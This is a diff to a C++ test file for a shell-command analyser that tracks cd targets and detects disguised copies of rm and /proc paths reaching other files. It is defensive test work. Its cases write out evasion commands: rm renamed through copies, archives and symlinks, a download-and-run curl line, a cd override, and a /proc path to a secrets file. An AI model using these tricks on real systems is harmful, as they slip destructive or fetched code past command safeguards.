@@ -137,6 +137,7 @@ TEST(ShellSettling, FoldersFollowCd) {
       {"eval cd /usr/bin && cat x", "cat x", {""}},
       {"cd /proc/self/cwd/.. && cat x", "cat x", {""}},
       {"cd src && make -C .. test", "make -C .. test", {"/h/proj/src"}},
+      {"cd() { builtin cd /usr/bin; }; cd /tmp && cat x", "cat x", {"/h/proj", ""}},
   };
   for (const Case& c : cases) {
     const ShellSettling settling(c.line, "/h/proj");
@@ -213,8 +214,8 @@ TEST(ShellSettling, GlobsAndMadeNames) {
   EXPECT_TRUE(ShellSettling("gzip -c /usr/bin/rm > r.gz; gunzip r.gz; ./r x", cwd).made_here("./r", here, true));
   EXPECT_TRUE(ShellSettling("tar c /usr/bin/rm | tar x --transform s/x/y/; ./yy", cwd).made_here("./yy", here, true));
   EXPECT_TRUE(ShellSettling("ln -s /usr/bin/rm l; cp l yy; ./yy x", cwd).made_here("./yy", here, true));
-  EXPECT_TRUE(ShellSettling("cd /usr/bin && cp rm " + cwd + "/yy && " + cwd + "/yy x", cwd)
-                  .made_here(cwd + "/yy", here, true));
+  EXPECT_TRUE(
+      ShellSettling("cd /usr/bin && cp rm " + cwd + "/yy && " + cwd + "/yy x", cwd).made_here(cwd + "/yy", here, true));
   EXPECT_TRUE(ShellSettling("curl -o yy http://x/y; ./yy x", cwd).made_here("./yy", here, true));
   EXPECT_TRUE(ShellSettling("echo 'rm x' > s.sh; bash s.sh", cwd).made_here("s.sh", here));
   // A copy of the project's own file runs the project's own code, as the file does.
@@ -264,8 +265,8 @@ TEST(ShellSettling, ProcessFilesCouldBeAnyFile) {
   // Read as written: a ".." after a process's folder is the folder above the process's own.
   for (const char* path : {"/proc/123/root/etc/x", "/proc/self/cwd/x", "/proc/1/cwd", "/proc/\x1f/root/x",
                            "/proc/42/fd/3", "/proc/42/task/43/root/x", "/proc/self/map_files/x", "/proc/self/fd/0",
-                           "/proc/self/cwd/../.pavix/secrets.env", "/proc/thread-self/cwd/./../x",
-                           "//proc/self/exe", "/./proc/1/fdinfo/2", "/proc/self/../1/cwd", "/usr/../proc/self/root/x"}) {
+                           "/proc/self/cwd/../.pavix/secrets.env", "/proc/thread-self/cwd/./../x", "//proc/self/exe",
+                           "/./proc/1/fdinfo/2", "/proc/self/../1/cwd", "/usr/../proc/self/root/x"}) {
     EXPECT_TRUE(through_process_files(path)) << path;
   }
   for (const char* path : {"/proc/cpuinfo", "/proc/self/status", "/dev/fd/3", "/etc/passwd", "/w/proc/x"}) {
